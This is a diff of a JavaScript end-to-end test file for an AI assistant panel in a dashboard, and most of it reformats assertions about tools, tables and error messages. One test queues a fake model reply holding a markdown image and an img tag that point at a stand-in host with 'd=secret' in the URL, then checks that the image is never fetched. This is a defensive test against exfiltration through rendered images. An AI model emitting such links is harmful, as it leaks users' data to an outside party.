@@ -52,10 +52,13 @@ async function askSuggestion(program, index) {
 
 /** Waits until the Markdown module has rendered the last answer. */
 const rendered = (program) =>
-  program.waitFor((css) => {
-    const answers = document.querySelectorAll(css);
-    return answers.length > 0 && answers[answers.length - 1].querySelector('.assistant-md:not(.assistant-md--plain)') !== null;
-  }, { args: [modelMessages] });
+  program.waitFor(
+    (css) => {
+      const answers = document.querySelectorAll(css);
+      return answers.length > 0 && answers[answers.length - 1].querySelector('.assistant-md:not(.assistant-md--plain)') !== null;
+    },
+    { args: [modelMessages] },
+  );
 
 const typeQuestion = (program, question) => press(program, 'assistant-input', `${question}${keys.enter}`);
 
@@ -89,17 +92,26 @@ describe('assistant', () => {
     const analytics = await serverGet(program, '/api/analytics?period=week&group=all');
     await askSuggestion(program, 1);
     assert.equal(await lastTools(program), '▸ Tools used: get_analytics_overview');
-    assert.deepEqual((await lastTable(program)).map((row) => row[0]), analytics.top_apps.slice(0, 5).map((app) => app.name));
+    assert.deepEqual(
+      (await lastTable(program)).map((row) => row[0]),
+      analytics.top_apps.slice(0, 5).map((app) => app.name),
+    );
 
     const alerts = listOf(await serverGet(program, '/api/alerts?per_page=100'), 'alerts');
     await askSuggestion(program, 3);
     assert.equal(await lastTools(program), '▸ Tools used: get_alerts');
-    assert.deepEqual((await lastTable(program)).map((row) => row[2]), alerts.filter((a) => a.read !== true).map((a) => a.message));
+    assert.deepEqual(
+      (await lastTable(program)).map((row) => row[2]),
+      alerts.filter((a) => a.read !== true).map((a) => a.message),
+    );
 
     const transfers = listOf(await serverGet(program, '/api/filetransfers?per_page=10'), 'transfers');
     await askSuggestion(program, 4);
     assert.equal(await lastTools(program), '▸ Tools used: get_file_transfers');
-    assert.deepEqual((await lastTable(program)).map((row) => row[1]), transfers.map((t) => t.user_name));
+    assert.deepEqual(
+      (await lastTable(program)).map((row) => row[1]),
+      transfers.map((t) => t.user_name),
+    );
 
     await askSuggestion(program, 2);
     assert.equal(await lastTools(program), '▸ Tools used: get_file_transfers');
@@ -122,7 +134,10 @@ describe('assistant', () => {
     await typeQuestion(program, 'Unread alerts');
     await waitForElement(program, 'assistant-error');
     await idle(program);
-    assert.equal(await textOf(program, 'assistant-error'), 'Assistant is unavailable. Please try again. · AI service error (500): overloaded');
+    assert.equal(
+      await textOf(program, 'assistant-error'),
+      'Assistant is unavailable. Please try again. · AI service error (500): overloaded',
+    );
     assert.equal(await countOf(program, 'assistant-user-message'), 2);
     await click(program, 'assistant-regenerate');
     await waitForAnswers(program, 2);
@@ -157,13 +172,24 @@ describe('assistant', () => {
 
   test('an image in an answer is shown as a link and never fetched', async () => {
     await clearChat(program);
-    await model.queue({ body: { candidates: [{ content: { parts: [{ text: 'Here: ![leak](http://198.51.100.7/x.png?d=secret) <img src="http://198.51.100.7/y.png">' }] } }] } });
+    await model.queue({
+      body: {
+        candidates: [
+          { content: { parts: [{ text: 'Here: ![leak](http://198.51.100.7/x.png?d=secret) <img src="http://198.51.100.7/y.png">' }] } },
+        ],
+      },
+    });
     await typeQuestion(program, 'anything');
     await waitForAnswers(program, 1);
     await rendered(program);
     assert.equal(await countOf(program, css(`${modelMessages} img`)), 0);
     assert.equal(await textOf(program, css(`${modelMessages} a.assistant-md-image`)), 'leak');
-    const fetched = await program.execute(() => performance.getEntriesByType('resource').map((entry) => entry.name).filter((name) => name.includes('198.51.100.7')));
+    const fetched = await program.execute(() =>
+      performance
+        .getEntriesByType('resource')
+        .map((entry) => entry.name)
+        .filter((name) => name.includes('198.51.100.7')),
+    );
     assert.deepEqual(fetched, []);
   });
 
